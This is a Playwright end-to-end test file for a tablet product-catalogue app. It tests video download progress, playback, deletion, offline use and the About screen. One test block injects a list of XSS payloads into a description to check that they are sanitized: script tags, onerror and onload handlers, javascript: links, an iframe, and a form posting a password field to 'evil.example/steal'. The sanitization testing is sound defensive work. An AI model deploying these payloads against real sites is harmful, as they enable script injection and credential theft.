import { readFileSync, writeFileSync } from 'node:fs'
import path from 'node:path'
import type { BrowserContext, Locator, Page } from '@playwright/test'
import {
  firstSync,
  listDownloads,
  overlayGone,
  signIn,
  watchContext,
  shot,
  TABLET,
} from './support/app'
import { expect, test, TEST_USER, type World } from './support/world'

/** The TV Médio line (id 11) has one video. */
const VIDEO = 'tv-medio-em-campo.webm'

/**
 * Types only: the value appears once recordBar has run in the page. It is optional because a page
 * that was never recorded, or was reloaded since, has none.
 */
declare global {
  interface Window {
    /** Every text the download bar showed, in order; "(gone)" while it is hidden. */
    __bar?: string[]
  }
}

/** Lets the first sync finish on the login screen, then signs in. */
async function startSignedIn(page: Page, world: World): Promise<void> {
  // The size is set before the first load, so the app lays itself out for a tablet from the start.
  await page.setViewportSize(TABLET)
  await firstSync(page, world.origin)
  await signIn(page, TEST_USER.email, TEST_USER.password)
  await expect(page).toHaveURL(/\/app\/home$/)
}

/** Home → category → line → the navigation bar's line-details button. */
async function openLineDetails(page: Page, category = 'Tratores', line = 'TV Médio') {
  // Without `exact`, Playwright also matches names that merely contain the text, and a click on a
  // locator with two matches fails.
  await page.getByRole('link', { name: category, exact: true }).click()
  await page.getByRole('link', { name: line, exact: true }).click()
  await page.getByRole('link', { name: 'Detalhes da linha' }).click()
  await expect(page).toHaveURL(/\/app\/model-details\/11$/)
}

const videoOf = (page: Page) => page.locator('video.player__video')
/**
 * This and `position` read the element once without retrying. Wrap them in `expect.poll` where the
 * state is still changing.
 */
const isPaused = (video: Locator) => video.evaluate((v: HTMLVideoElement) => v.paused)
const position = (video: Locator) => video.evaluate((v: HTMLVideoElement) => v.currentTime)

async function storedNames(page: Page): Promise<string[]> {
  // A single reading too: wait for a visible sign that the download or deletion ended before
  // relying on it.
  return Object.keys((await listDownloads(page)).files)
}

/** Slows the page's own network so a short video takes seconds to arrive. */
async function throttle(context: BrowserContext, page: Page, bytesPerSecond: number | null) {
  // DevTools sessions exist only in Chromium-based browsers, so tests that call this cannot run in
  // others.
  const cdp = await context.newCDPSession(page)
  await cdp.send('Network.enable')
  // In this protocol -1 means no limit. A number such as 40 * 1024 holds downloads to 40,960 bytes
  // a second, null lifts the limit, and uploads are never slowed.
  await cdp.send('Network.emulateNetworkConditions', {
    offline: false,
    latency: 0,
    downloadThroughput: bytesPerSecond ?? -1,
    uploadThroughput: -1,
  })
}

/**
 * Call it before the tap that starts a download, or the first entries of the history are missed.
 */
async function recordBar(page: Page): Promise<void> {
  await page.evaluate(() => {
    window.__bar = []
    // A text is added only when it differs from the last one. Two changes that leave "0 %" showing
    // give one entry, while a later "(gone)" is added again because numbers came between.
    const look = () => {
      const text = document.querySelector('.download-bar__text')?.textContent?.trim() ?? '(gone)'
      if (window.__bar?.at(-1) !== text) window.__bar?.push(text)
    }
    // The observer reports only later changes, so this first look is what puts the starting
    // "(gone)" into the list.
    look()
    // `childList` notices the bar coming and going, and `characterData` notices its text being
    // edited in place. The observer is called after a batch of changes, so values replaced within
    // one batch are not recorded.
    new MutationObserver(look).observe(document.body, {
      subtree: true,
      childList: true,
      characterData: true,
    })
  })
}

async function download(page: Page): Promise<void> {
  // Needs the details screen open and the video not yet stored. The play button taking the place
  // of the download button is the sign that the file is complete.
  await page.getByRole('button', { name: 'Baixar vídeo 1' }).click()
  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeVisible({
    timeout: 30_000,
  })
}

test('a video downloads with the bar, plays, pauses and resumes, closes, and is deleted', async ({
  page,
  world,
  context,
}) => {
  const watch = watchContext(context)
  await startSignedIn(page, world)
  await openLineDetails(page)
  const downloadButton = page.getByRole('button', { name: 'Baixar vídeo 1' })
  await expect(downloadButton).toBeVisible()
  await expect(page.locator('.gallery__item')).toHaveCount(4)
  await expect(page.locator('.details__panel b')).toHaveText('TV Médio')
  await shot(page, 'line-details')

  // The answer waits a moment (the bar holds 0), then arrives slowly (the bar rises).
  world.server.setFaults([
    { path: `content/production/${VIDEO}`, method: 'GET', delay: 1500, times: 1 },
  ])
  await throttle(context, page, 40 * 1024)
  await recordBar(page)
  await downloadButton.click()
  const bar = page.locator('.download-bar__text')
  await expect(bar).toHaveText('Baixando vídeo: 0 %')
  await expect(bar).toHaveText(/^Baixando vídeo: ([1-9]|[1-9]\d) %$/, { timeout: 10_000 })
  await shot(page, 'video-download-bar')
  // Half a file is no file: the button stays a download button and nothing is stored yet.
  expect(await storedNames(page)).not.toContain(VIDEO)
  await expect(downloadButton).toBeVisible()

  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeVisible({
    timeout: 30_000,
  })
  await throttle(context, page, null)
  await expect(page.locator('.download-bar')).toHaveCount(0)
  const seen = (await page.evaluate(() => window.__bar)) ?? []
  expect(seen[0]).toBe('(gone)')
  expect(seen[1]).toBe('Baixando vídeo: 0 %')
  expect(seen.at(-1)).toBe('(gone)')
  const numbers = seen.slice(1, -1).map((t) => Number(/: (\d+) %/.exec(t)?.[1]))
  expect(numbers).toEqual([...numbers].sort((a, b) => a - b))
  expect(numbers.some((n) => n > 0 && n < 100)).toBe(true)
  expect(await storedNames(page)).toContain(VIDEO)
  // Playback waits for the next tap.
  await expect(videoOf(page)).toBeHidden()

  await page.getByRole('button', { name: 'Reproduzir vídeo 1' }).click()
  const video = videoOf(page)
  await expect(video).toBeVisible()
  await expect.poll(() => position(video)).toBeGreaterThan(0.2)
  expect(await isPaused(video)).toBe(false)
  await expect(page.getByRole('button', { name: 'Fechar vídeo' })).toBeFocused()
  await shot(page, 'video-playing')

  await video.click()
  await expect.poll(() => isPaused(video)).toBe(true)
  const pausedAt = await position(video)
  // Ten frames drawn: a video still playing moves on between any two of them.
  await page.evaluate(
    () =>
      new Promise<void>((resolve) => {
        let frames = 0
        const next = () => (++frames === 10 ? resolve() : requestAnimationFrame(next))
        requestAnimationFrame(next)
      }),
  )
  expect(await position(video)).toBe(pausedAt)
  await video.click()
  await expect.poll(() => position(video)).toBeGreaterThan(pausedAt)

  await page.getByRole('button', { name: 'Fechar vídeo' }).click()
  await expect(video).toBeHidden()
  expect(await isPaused(video)).toBe(true)
  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeFocused()

  const remove = page.getByRole('button', { name: 'Apagar vídeo 1' })
  const dialog = page.getByRole('alertdialog', { name: 'Apagar o vídeo deste aparelho?' })
  await remove.click()
  await expect(dialog).toBeVisible()
  await expect(dialog.getByRole('button', { name: 'NÃO' })).toBeFocused()
  // The keyboard never reaches the page behind the confirmation: past NÃO it goes out to the
  // browser's own controls (nothing of the page has it), then comes back to SIM.
  const stops: string[] = []
  for (let i = 0; i < 3; i++) {
    await page.keyboard.press('Tab')
    stops.push(
      await dialog.evaluate((d) => {
        const active = document.activeElement
        if (active && d.contains(active)) return active.textContent?.trim() ?? ''
        return !active || active === document.body ? '(browser)' : '(page)'
      }),
    )
  }
  expect(stops).toEqual(['(browser)', 'SIM', 'NÃO'])
  await shot(page, 'video-delete-confirmation')
  await dialog.getByRole('button', { name: 'NÃO' }).click()
  await expect(dialog).toHaveCount(0)
  await expect(remove).toBeFocused()
  expect(await storedNames(page)).toContain(VIDEO)

  await remove.click()
  await dialog.getByRole('button', { name: 'SIM' }).click()
  await expect(dialog).toHaveCount(0)
  await expect(page.getByRole('button', { name: 'Baixar vídeo 1' })).toBeFocused()
  await expect(remove).toHaveCount(0)
  expect(await storedNames(page)).not.toContain(VIDEO)

  expect(watch.dialogs).toEqual([])
  expect(watch.errors).toEqual([])
})

test('a video download cut on the way says so in the notice bar; the next tap brings it', async ({
  page,
  world,
  context,
}) => {
  const watch = watchContext(context, {
    allowConsoleError: /Video download failed|Failed to load resource/,
  })
  await startSignedIn(page, world)
  await openLineDetails(page)
  world.server.setFaults([
    { path: `content/production/${VIDEO}`, method: 'GET', dropAfter: 16_384, times: 1 },
  ])
  await page.getByRole('button', { name: 'Baixar vídeo 1' }).click()

  const failed = page
    .getByRole('status')
    .getByText('Não foi possível baixar o vídeo. Verifique a conexão e tente de novo.')
  await expect(failed).toBeVisible()
  // The rest stays as before: no bar, the same download button, no file.
  await expect(page.locator('.download-bar')).toHaveCount(0)
  await expect(page.getByRole('button', { name: 'Baixar vídeo 1' })).toBeVisible()
  expect(await storedNames(page)).not.toContain(VIDEO)
  await shot(page, 'video-download-failed')

  await download(page)
  expect(await storedNames(page)).toContain(VIDEO)
  expect(watch.dialogs).toEqual([])
  expect(watch.errors).toEqual([])
})

test('over an open layer the download bar still shows, and the notice bar shows and answers', async ({
  page,
  world,
  context,
}) => {
  const watch = watchContext(context, {
    allowConsoleError: /Video download failed|Failed to load resource/,
  })
  await startSignedIn(page, world)
  await openLineDetails(page)
  world.server.setFaults([
    {
      path: `content/production/${VIDEO}`,
      method: 'GET',
      delay: 2500,
      dropAfter: 16_384,
      times: 1,
    },
  ])
  await page.getByRole('button', { name: 'Baixar vídeo 1' }).click()
  await page.getByRole('button', { name: 'Ampliar imagem 1' }).click()
  const zoom = page.getByRole('dialog', { name: 'Ampliar imagem' })
  await expect(zoom).toBeVisible()

  /** Whether what shows at the middle of `target` is `target` itself (nothing covers it). */
  const onTop = (target: Locator) =>
    target.evaluate((el) => {
      const box = el.getBoundingClientRect()
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
      return hit !== null && el.contains(hit)
    })
  const bar = page.locator('.download-bar')
  await expect(bar).toBeVisible()
  expect(await onTop(bar), 'the download bar over the zoom').toBe(true)
  await shot(page, 'download-bar-over-zoom')

  const notice = page.locator('.notice__box')
  await expect(notice).toHaveText(/Não foi possível baixar o vídeo/, { timeout: 15_000 })
  expect(await onTop(notice), 'the notice over the zoom').toBe(true)
  await shot(page, 'notice-over-zoom')
  await notice.getByRole('button', { name: 'Fechar aviso' }).click({ timeout: 5000 })
  await expect(notice).toHaveCount(0)
  // Closing the notice leaves the layer open.
  await expect(zoom).toBeVisible()
  await zoom.getByRole('button', { name: 'Fechar imagem' }).click()
  await expect(zoom).toBeHidden()
  await expect(page.getByRole('button', { name: 'Ampliar imagem 1' })).toBeFocused()
  expect(watch.dialogs).toEqual([])
})

test('with the server stopped, a downloaded video plays and seeks to near its end', async ({
  page,
  world,
}) => {
  await startSignedIn(page, world)
  await openLineDetails(page)
  await download(page)

  // No request can be answered from here on, so the download has to be complete before this.
  await world.server.close()
  // A fresh start from the worker alone.
  await page.reload()
  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeVisible()
  await page.getByRole('button', { name: 'Reproduzir vídeo 1' }).click()
  const video = videoOf(page)
  await expect.poll(() => position(video)).toBeGreaterThan(0)

  const seek = page.getByRole('slider', { name: 'Posição do vídeo' })
  await expect(seek).toBeEnabled()
  const duration = await video.evaluate((v: HTMLVideoElement) => v.duration)
  expect(duration).toBeGreaterThan(2)
  // Setting `value` from a script fires no event, so the `input` event of a real drag is sent by
  // hand. For a 3 s video the target is 2.4 s, and the check below accepts anything past 2.3 s,
  // which leaves room for rounding.
  await seek.evaluate((input: HTMLInputElement, to) => {
    input.value = String(to)
    input.dispatchEvent(new Event('input', { bubbles: true }))
  }, duration - 0.6)
  await expect
    .poll(() => video.evaluate((v: HTMLVideoElement) => v.ended || v.currentTime))
    .toBeGreaterThan(duration - 0.7)
  await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.ended)).toBe(true)
  expect(await video.evaluate((v: HTMLVideoElement) => v.error)).toBeNull()
  await shot(page, 'video-offline-ended')

  // A tap on a video that has ended plays it again from the start.
  await video.click()
  await expect.poll(() => isPaused(video)).toBe(false)
  // Below the point the slider was moved to, so playback started over instead of resuming near the
  // end.
  expect(await position(video)).toBeLessThan(duration - 0.7)
})

test.describe('a description with hostile markup', () => {
  const HOSTILE = [
    'Texto seguro com <b>negrito</b> e <i>itálico</i>.',
    '<script>alert("script")</script>',
    '<img src="x" onerror="alert(\'img\')">',
    '<img src="http://127.0.0.1:9/beacon.png">',
    '<a href="javascript:alert(\'link\')">clique</a>',
    '<iframe src="https://evil.example/frame"></iframe>',
    '<svg onload="alert(\'svg\')"><circle r="40"/></svg>',
    '<style>body{display:none}</style>',
    '<p style="position:fixed;inset:0;z-index:99;background:red">capa</p>',
    '<form action="https://evil.example/steal"><input name="senha"><button>ok</button></form>',
    '<b onmouseover="alert(\'hover\')">passe aqui</b>\nfim',
  ].join('')

  test.use({
    worldOptions: {
      mutateCatalogue: (dir: string) => {
        const file = path.join(dir, 'lines.json')
        const json = JSON.parse(readFileSync(file, 'utf8')) as {
          xml: { lines: { line: { id: { text: unknown }; description?: { text: string } }[] } }
        }
        for (const line of json.xml.lines.line) {
          if (line.id.text === '11') line.description = { text: HOSTILE }
        }
        writeFileSync(file, JSON.stringify(json))
      },
    },
  })

  test('runs nothing, asks nothing and covers nothing', async ({ page, world, context }) => {
    const watch = watchContext(context)
    await startSignedIn(page, world)
    const before = watch.requests.length
    await openLineDetails(page)
    const panel = page.locator('.details__panel')
    await expect(panel).toContainText('Texto seguro com negrito e itálico.')
    await expect(panel.locator('b').first()).toHaveText('negrito')
    await expect(panel.locator('br')).toHaveCount(1)
    await panel.getByText('passe aqui').hover()
    expect(
      await panel
        .locator('script, img, iframe, svg, style, form, input, [style], [onerror], [onmouseover]')
        .count(),
    ).toBe(0)
    await expect(panel.getByText('clique')).not.toHaveAttribute('href', /.*/)
    // The page is still there and nothing lies over it.
    await expect(page.getByRole('button', { name: 'Baixar vídeo 1' })).toBeVisible()
    const onTop = await page.evaluate(
      () =>
        document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('.details') !== null,
    )
    expect(onTop).toBe(true)
    // Anything the markup could fetch would keep the network busy past this.
    await page.waitForLoadState('networkidle')
    await shot(page, 'line-details-hostile-markup')

    expect(watch.dialogs).toEqual([])
    expect(watch.errors).toEqual([])
    const madeHere = watch.requests.slice(before)
    expect(madeHere.filter((r) => /beacon|evil\.example|\/x$/.test(r))).toEqual([])
  })
})

test('About shows the news as plain text and opens the website apart from the app', async ({
  page,
  world,
  context,
}) => {
  await startSignedIn(page, world)
  await page.getByRole('button', { name: 'Menu', exact: true }).click()
  await page.getByRole('link', { name: 'SOBRE' }).click()
  await expect(page).toHaveURL(/\/app\/about$/)
  const news = world.server.catalogue().news
  await expect(page.getByRole('heading', { name: news.title })).toBeVisible()
  // One paragraph: the line feeds of the text start no new lines.
  const text = page.locator('.about__text')
  await expect(text).toHaveCount(1)
  expect(await text.evaluate((p) => p.querySelectorAll('br').length)).toBe(0)
  // Compared through `textContent` because `toHaveText` evens out white space and would not notice
  // a lost line feed.
  expect(await text.textContent()).toBe(news.description)
  await shot(page, 'about')

  // Answered on the spot, so the test needs no outside network. The route belongs to the context
  // because the site opens in a page that does not exist yet.
  await context.route('https://www.trevalle.example/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>Trevalle</title>site' }),
  )
  // The wait begins before the click and is awaited after it, or the event could pass unnoticed.
  const opened = context.waitForEvent('page')
  await page.getByRole('button', { name: 'VISITE NOSSO WEBSITE >' }).click()
  const site = await opened
  await site.waitForLoadState()
  expect(site.url()).toBe('https://www.trevalle.example/')
  // Without an opener the website has no handle on the app's window.
  expect(await site.evaluate((): unknown => window.opener)).toBeNull()
  await expect(page).toHaveURL(/\/app\/about$/)
})

/** Writes one value straight into the app's IndexedDB store; the app reads it at its next start. */
async function writeStored(page: Page, key: string, value: string): Promise<void> {
  // The callback runs in the browser and cannot see the test's variables, so key and value travel
  // as one argument.
  await page.evaluate(
    ([key, value]) =>
      new Promise<void>((resolve, reject) => {
        // Opened without a version, which takes the database as it is. The app must have created
        // its `kv` store before, as it has after the first sync.
        const open = indexedDB.open('guia-trevalle')
        open.onerror = () => reject(open.error!)
        open.onsuccess = () => {
          const tx = open.result.transaction('kv', 'readwrite')
          tx.objectStore('kv').put(value, key)
          // Settled on the transaction's completion, not the request's success, because only then
          // is the value committed for the reload that follows.
          tx.oncomplete = () => {
            open.result.close()
            resolve()
          }
          tx.onerror = () => reject(tx.error ?? new Error('the write failed'))
        }
      }),
    [key, value],
  )
}

test.describe('About in São Paulo', () => {
  test.use({ timezoneId: 'America/Sao_Paulo' })

  test('lists when the last sync ended, its version, the room taken and left, and whether it is kept', async ({
    page,
    world,
  }) => {
    await startSignedIn(page, world)
    await writeStored(page, 'lastSync', String(Date.UTC(2026, 11, 24, 12, 5)))
    await page.reload()
    await overlayGone(page)
    await page.getByRole('button', { name: 'Menu', exact: true }).click()
    await page.getByRole('link', { name: 'SOBRE' }).click()
    await expect(page.locator('#side-menu')).toHaveCount(0)

    const block = page.getByRole('region', { name: 'Catálogo no aparelho' })
    await expect(block.locator('dt')).toHaveText([
      'Última atualização',
      'Versão',
      'Espaço ocupado',
      'Espaço livre',
      'Armazenamento',
      'Pronto sem conexão',
    ])
    await expect(block.locator('dd')).toHaveText([
      '24 de dez. de 2026, 09:05',
      String(world.server.catalogue().version),
      /^[1-9]\d*,\d MB$/,
      /^[\d.]+,\d MB$/,
      /^(protegido|o navegador pode apagá-lo)$/,
      'sim',
    ])
    await shot(page, 'about-catalogue')
  })
})

test('a line no catalogue names opens an empty models screen and an empty details screen', async ({
  page,
  world,
}) => {
  await startSignedIn(page, world)
  await page.goto(`${world.origin}/app/models/linha-desconhecida`)
  await expect(page.locator('a[href^="/app/model-comparison/"]')).toHaveCount(0)
  await expect(page.getByText('Não há nada aqui para o mercado Brasil.')).toBeVisible()
  await shot(page, 'models-nothing-here')

  await page.goto(`${world.origin}/app/model-details/linha-desconhecida`)
  // Waiting for the title first means that the zero counts below are taken on a drawn screen, not
  // on a blank one that would pass them too.
  await expect(page.locator('.navbar__title')).toHaveText('Detalhes')
  await expect(page.locator('.gallery__item')).toHaveCount(0)
  await expect(page.locator('.details__panel')).toHaveCount(0)
  await expect(page.locator('.details__background')).toHaveCount(0)
  await shot(page, 'line-details-empty')
})
